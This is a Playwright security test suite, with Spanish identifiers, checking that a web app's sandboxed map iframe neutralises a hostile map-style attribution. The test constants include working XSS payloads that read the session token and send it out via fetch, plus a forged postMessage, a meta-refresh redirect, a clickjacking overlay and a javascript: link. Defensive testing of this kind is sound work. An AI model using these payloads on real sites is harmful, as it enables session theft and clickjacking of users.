// Hostile content stays outside: a map style whose attribution carries markup that tries to read the
// session, to send the map's frame to another page, and to lay a link over the whole map; messages from
// windows that are not the map's own page; and a frame sent to another document all the same. The map
// still paints its dots, and nothing foreign is ever on screen.
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';
import type { Frame, Locator, Page } from 'playwright-core';

import { RUTA_DEL_MARCO } from '../mapa/marco';
import { CUENTAS, captura, entrarComo, iniciarDemo, ORIGEN_E2E, PUERTO_E2E, type Entorno } from './entorno';
import { buscarColores } from './pixeles';

const EN_MOVIMIENTO = '#047857';
const CLAVE_DE_SESION = 'quelmo.admin.sesion';
const FALLO = 'No se pudo cargar el mapa.';
/** Another origin of the same machine: what a foreign page would be. */
const AJENO = `http://localhost:${PUERTO_E2E}`;
/** https addresses that the browser test answers itself: a credits page, and the trap's. */
const CREDITOS = 'https://atribucion.test/creditos';
const TRAMPA = 'https://ajeno.test/trampa';

// What a compromised style could carry in a source's attribution: a script in a nested frame, an image
// whose error handler runs script, a refresh to a foreign page, a style block and a link of its own laid
// over the whole map, links of other schemes, and one honest https link.
const ROBAR = `(function(){var s;try{s=top.sessionStorage.getItem('${CLAVE_DE_SESION}')}catch(e){s='bloqueado:'+e.name}try{parent.parent.postMessage(JSON.stringify({tipo:'unidad',id:'robada'}),'*')}catch(e){}fetch('${ORIGEN_E2E}/robado?'+encodeURIComponent(String(s)))})()`;
const TAPA = 'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block;opacity:0.01';
const ATRIBUCION_HOSTIL =
  `<a href="${CREDITOS}">© Atribución</a> ` +
  `<img src="x" onerror="${ROBAR.replace(/"/g, '&quot;')}">` +
  `<iframe srcdoc="<script>${ROBAR.replace(/"/g, '&quot;')}</script>"></iframe>` +
  `© Ciudad<meta http-equiv="refresh" content="1;url=${AJENO}/ajena">` +
  `<style>.maplibregl-ctrl-attrib a { ${TAPA} }</style>` +
  `<a href="${TRAMPA}" style="${TAPA}">tapa</a> ` +
  `<a href="${AJENO}/plano">plano</a> <a href="javascript:parent.location='${AJENO}'">js</a>`;

describe('contenido hostil en el mapa', () => {
  let e: Entorno;
  let decodificador: Page;
  const robados: string[] = [];
  const refererDeCreditos: (string | undefined)[] = [];

  before(async () => {
    e = await iniciarDemo();
    decodificador = await e.contexto.newPage();
    // Every style the service sends gains the hostile attribution; anything sent "out" is recorded.
    await e.contexto.route('**/mapa/estilo*.json', async (ruta) => {
      const respuesta = await ruta.fetch();
      const estilo = (await respuesta.json()) as { sources: Record<string, { attribution?: string }> };
      for (const fuente of Object.values(estilo.sources)) fuente.attribution = ATRIBUCION_HOSTIL;
      await ruta.fulfill({ response: respuesta, json: estilo });
    });
    await e.contexto.route('**/robado**', async (ruta) => {
      robados.push(decodeURIComponent(new URL(ruta.request().url()).search));
      await ruta.fulfill({ status: 204 });
    });
    // The foreign pages: another site's, on this machine and over https.
    await e.contexto.route(`${AJENO}/ajena`, (ruta) =>
      ruta.fulfill({ contentType: 'text/html', body: '<h1>Página de otro sitio</h1>' }),
    );
    await e.contexto.route('https://*.test/**', async (ruta) => {
      if (ruta.request().url() === CREDITOS) refererDeCreditos.push(ruta.request().headers().referer);
      await ruta.fulfill({ contentType: 'text/html', body: '<h1>Página de otro sitio</h1>' });
    });
  });
  after(async () => {
    await e?.cerrar();
  });

  const lienzo = (p: Page): Locator => p.frameLocator('iframe[title="Mapa"]').locator('canvas').first();
  const marcoDelMapa = (p: Page): Frame | undefined =>
    p.frames().find((f) => f !== p.mainFrame() && f.url().includes(RUTA_DEL_MARCO));

  async function esperarPuntos(p: Page): Promise<void> {
    const limite = Date.now() + 30_000;
    while (Date.now() < limite) {
      const [mancha] = await buscarColores(decodificador, await lienzo(p).screenshot(), [EN_MOVIMIENTO]);
      if (mancha && mancha.pixeles > 40) return;
      await p.waitForTimeout(200);
    }
    assert.fail('el mapa no dibujó las unidades en movimiento');
  }

  /** Nothing of another site in any frame of the app's tab, and only the app's tab and the decoder open. */
  async function nadaAjeno(p: Page): Promise<void> {
    for (const marco of p.frames()) {
      const url = marco.url();
      assert.ok(url.startsWith(ORIGEN_E2E) || url === 'about:blank', `un marco está en ${url}`);
    }
    assert.equal(await p.getByText('Página de otro sitio').count(), 0);
    assert.deepEqual(
      e.contexto
        .pages()
        .map((q) => q.url())
        .sort(),
      [decodificador.url(), p.url()].sort(),
    );
  }

  /** A tap on the map, away from its dots and controls, opens no tab. */
  async function tocarElMapa(p: Page): Promise<void> {
    const caja = await p.locator('iframe[title="Mapa"]').boundingBox();
    assert.ok(caja);
    const abiertas: Page[] = [];
    const alAbrir = (q: Page) => abiertas.push(q);
    e.contexto.on('page', alAbrir);
    for (const [x, y] of [
      [0.15, 0.15],
      [0.85, 0.2],
      [0.15, 0.55],
    ]) {
      await p.mouse.click(caja.x + caja.width * x, caja.y + caja.height * y);
      // A tap that found a dot opened the vehicle, inside the app: back to the map.
      if (new URL(p.url()).pathname !== '/mapa') await p.goBack();
    }
    await p.waitForTimeout(800);
    e.contexto.off('page', alAbrir);
    assert.deepEqual(
      abiertas.map((q) => q.url()),
      [],
    );
  }

  test('nada en el marco lee la sesión, el mapa pinta sus puntos y un mensaje ajeno no hace nada', async () => {
    const p = e.pagina;
    await entrarComo(p, CUENTAS.admin.correo, CUENTAS.admin.clave);
    const sesion = await p.evaluate((clave) => sessionStorage.getItem(clave), CLAVE_DE_SESION);
    assert.ok(sesion, 'la sesión está en la pestaña');
    const { accessToken, refreshToken } = JSON.parse(sesion) as { accessToken: string; refreshToken: string };

    await p.getByRole('tab', { name: 'Mapa' }).click();
    const mapa = p.frameLocator('iframe[title="Mapa"]');
    // The attribution shows as text, drawn by the page: none of its markup reached the document.
    await mapa.getByText('© Atribución').waitFor({ state: 'attached' });
    await esperarPuntos(p);
    const dentro = marcoDelMapa(p);
    assert.ok(dentro, 'el marco tiene la página del mapa');
    const restos = await dentro.evaluate(() => ({
      img: document.querySelectorAll('.maplibregl-ctrl-attrib img').length,
      iframe: document.querySelectorAll('iframe').length,
      meta: document.querySelectorAll('meta[http-equiv="refresh"]').length,
      style: [...document.querySelectorAll('style')].filter((s) => s.textContent?.includes('position:fixed'))
        .length,
      enlaces: [...document.querySelectorAll('.maplibregl-ctrl-attrib a')].map((a) => ({
        href: a.getAttribute('href'),
        rel: a.getAttribute('rel'),
        target: a.getAttribute('target'),
        style: a.getAttribute('style'),
      })),
      texto: document.querySelector('.maplibregl-ctrl-attrib-inner')?.textContent ?? '',
    }));
    assert.deepEqual(
      { ...restos, texto: undefined },
      {
        img: 0,
        iframe: 0,
        meta: 0,
        style: 0,
        enlaces: [CREDITOS, TRAMPA].map((href) => ({
          href,
          rel: 'noopener noreferrer',
          target: '_blank',
          style: null,
        })),
        texto: undefined,
      },
    );
    assert.match(restos.texto, /© Atribución © Ciudadtapa plano js/);
    await p.waitForTimeout(1000);
    for (const robado of robados) {
      assert.ok(!robado.includes(accessToken) && !robado.includes(refreshToken), 'la sesión salió del marco');
    }
    assert.equal(
      await p.locator('iframe[title="Mapa"]').getAttribute('sandbox'),
      'allow-scripts allow-popups allow-popups-to-escape-sandbox',
    );
    await captura(p, 'hostil-01-mapa');

    // Messages from the app's own window and from a foreign page are not the map's: nothing opens.
    await p.evaluate(() => window.postMessage(JSON.stringify({ tipo: 'unidad', id: 'TV-001' }), '*'));
    await p.evaluate((origen) => {
      const ajeno = document.createElement('iframe');
      ajeno.src = `${origen}/mapa/estilo.json`;
      document.body.append(ajeno);
    }, AJENO);
    await p.waitForTimeout(300);
    const ajeno = p.frames().find((f) => f.url().startsWith(AJENO));
    await ajeno?.evaluate(() => parent.postMessage(JSON.stringify({ tipo: 'unidad', id: 'TV-001' }), '*'));
    await p.waitForTimeout(500);
    assert.equal(new URL(p.url()).pathname, '/mapa');
    assert.equal(await p.getByText('Unidad', { exact: true }).count(), 0);
    await p.evaluate(() =>
      document.querySelectorAll('iframe:not([title="Mapa"])').forEach((f) => f.remove()),
    );
  });

  test('el refresco que traía la atribución no lleva el marco a ninguna parte, ni una capa tapa el mapa', async () => {
    const p = e.pagina;
    // Past the refresh's second: the frame still holds the map's page, and nothing else is on screen.
    await p.waitForTimeout(2500);
    assert.ok(marcoDelMapa(p), 'el marco sigue en la página del mapa');
    await nadaAjeno(p);
    await tocarElMapa(p);
    await nadaAjeno(p);
    await esperarPuntos(p);
    assert.equal(await p.getByText(FALLO).count(), 0);
    await captura(p, 'hostil-02-sin-refresco-ni-capa');
  });

  test('un enlace https de la atribución abre una pestaña propia, sin acceso a la app ni Referer', async () => {
    const p = e.pagina;
    const mapa = p.frameLocator('iframe[title="Mapa"]');
    const enlace = mapa.getByText('© Atribución');
    if (!(await enlace.isVisible())) await mapa.locator('.maplibregl-ctrl-attrib-button').click();
    await captura(p, 'hostil-03-atribucion-abierta');
    const [pestana] = await Promise.all([e.contexto.waitForEvent('page'), enlace.click()]);
    await pestana.waitForLoadState();
    assert.equal(pestana.url(), CREDITOS);
    assert.equal(await pestana.evaluate(() => window.opener), null);
    assert.deepEqual(refererDeCreditos, [undefined]);
    await pestana.close();
    await nadaAjeno(p);
    await esperarPuntos(p);
    assert.equal(await p.getByText(FALLO).count(), 0);
  });

  test('si el marco va a otro documento de todos modos, la app lo suelta al instante y dice su error', async () => {
    const p = e.pagina;
    const dentro = marcoDelMapa(p);
    assert.ok(dentro);
    // Sent by the browser itself, which no page can refuse.
    await dentro.goto(`${AJENO}/ajena`, { timeout: 5_000 }).catch(() => undefined);
    await p.getByText(FALLO).waitFor();
    assert.equal(await p.locator('iframe[title="Mapa"]').count(), 0);
    await nadaAjeno(p);
    await captura(p, 'hostil-04-marco-soltado');
    // The rest of the app goes on.
    await p.getByRole('tab', { name: 'Alertas' }).click();
    await p.getByText('Alertas', { exact: true }).first().waitFor();
  });
});
